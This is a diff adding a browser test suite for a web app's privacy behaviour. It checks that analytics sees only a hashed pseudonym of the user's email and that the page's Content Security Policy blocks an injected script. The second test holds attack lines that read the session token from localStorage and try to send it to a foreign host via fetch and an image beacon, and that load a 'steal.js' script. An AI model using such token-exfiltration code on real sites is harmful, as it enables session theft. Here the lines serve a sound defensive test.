@@ -1,0 +1,109 @@
+// What the web build keeps to itself: analytics knows a person only by a pseudonym the browser
+// computes, and the page's security policy stops a script that got in from running or sending
+// anything away.
+import assert from 'node:assert/strict';
+import { createHash } from 'node:crypto';
+import { describe, it } from 'node:test';
+
+import { SERVICE_PORT, admin, appUrl, byTestId, journeySuite, login, newPage, takeViolation } from './harness.mjs';
+
+const PASSWORD = 'tamblu123';
+const MEMBER = 'socio@corvalen.test';
+// Another origin than the page's and the service's, on the service's own socket: anything the
+// policy let through would show in the service's request log.
+const FOREIGN = `http://localhost:${SERVICE_PORT}`;
+const suite = journeySuite();
+
+const pseudonymOf = (email) => createHash('sha256').update(`Tamblu:${email}`, 'utf8').digest('hex');
+const analyticsOf = (page) => page.evaluate(() => window.__corvalenRecords.analytics);
+
+describe('privacy journeys', () => {
+  it('names the fan in analytics only by the SHA-256 pseudonym the browser computed', async () => {
+    const page = await newPage(suite.browser);
+    await page.goto(appUrl);
+    await byTestId(page, 'login-forgot').click();
+    await byTestId(page, 'forgot-email').fill(MEMBER);
+    await byTestId(page, 'forgot-submit').click();
+    await byTestId(page, 'forgot-confirmation').waitFor();
+    await page.goBack();
+    await byTestId(page, 'login-email').fill(MEMBER);
+    await byTestId(page, 'login-password').fill(PASSWORD);
+    await byTestId(page, 'login-submit').click();
+    await byTestId(page, 'tab-account').click();
+    await byTestId(page, 'account-status').waitFor();
+
+    assert.deepEqual(await analyticsOf(page), [
+      { name: 'ForgotPassword', params: { user: pseudonymOf(MEMBER) } },
+      { name: 'SignIn', params: { email: pseudonymOf(MEMBER) } },
+      { name: 'GetUser', params: { user: pseudonymOf(MEMBER) } },
+    ]);
+    // Support still finds the fan's crashes by the address.
+    assert.deepEqual(await page.evaluate(() => window.__corvalenRecords.crashLog.attributes), [
+      { name: 'email', value: MEMBER },
+    ]);
+    assert.deepEqual(page.errors.map(String), []);
+    await page.context().close();
+  });
+
+  it('blocks a foreign script, an inline script and every way of sending the token away', async () => {
+    const page = await newPage(suite.browser);
+    await login(page, MEMBER, PASSWORD);
+    await byTestId(page, 'tab-account').waitFor();
+    const before = (await admin('GET', '/requests?path=/__none__')).last;
+
+    const outcome = await page.evaluate(async (foreign) => {
+      const token = localStorage.getItem('userToken');
+      const inject = (script) =>
+        new Promise((resolve) => {
+          script.onload = () => resolve('loaded');
+          script.onerror = () => resolve('refused');
+          document.head.appendChild(script);
+          // An inline script fires neither event.
+          setTimeout(() => resolve('no event'), 1000);
+        });
+      const foreignScript = document.createElement('script');
+      foreignScript.src = `${foreign}/steal.js`;
+      const inlineScript = document.createElement('script');
+      inlineScript.textContent = 'window.__injected = true;';
+      const sent = await fetch(`${foreign}/leak?t=${token}`).then(
+        () => 'sent',
+        () => 'refused',
+      );
+      const beacon = new Image();
+      beacon.src = `${foreign}/pixel.gif?t=${token}`;
+      return {
+        foreignScript: await inject(foreignScript),
+        inlineScript: await inject(inlineScript),
+        injectedRan: window.__injected === true,
+        fetch: sent,
+      };
+    }, FOREIGN);
+
+    assert.deepEqual(outcome, {
+      foreignScript: 'refused',
+      inlineScript: 'no event',
+      injectedRan: false,
+      fetch: 'refused',
+    });
+    for (const [directive, blocked] of [
+      ['script-src-elem', `${FOREIGN}/steal.js`],
+      ['script-src-elem', 'inline'],
+      ['connect-src', `${FOREIGN}/leak`],
+      ['img-src', `${FOREIGN}/pixel.gif`],
+    ]) {
+      await takeViolation(page, (v) => v.directive === directive && v.blocked.startsWith(blocked));
+    }
+    const { requests } = await admin('GET', `/requests?since=${before}`);
+    assert.deepEqual(
+      requests.filter((r) => /steal|leak|pixel/.test(r.path)),
+      [],
+      'the service heard of the injected requests',
+    );
+    // The app itself carries on.
+    await byTestId(page, 'tab-home').click();
+    await byTestId(page, 'tab-account').click();
+    await byTestId(page, 'account-status').waitFor();
+    assert.deepEqual(page.errors.map(String), []);
+    await page.context().close();
+  });
+});
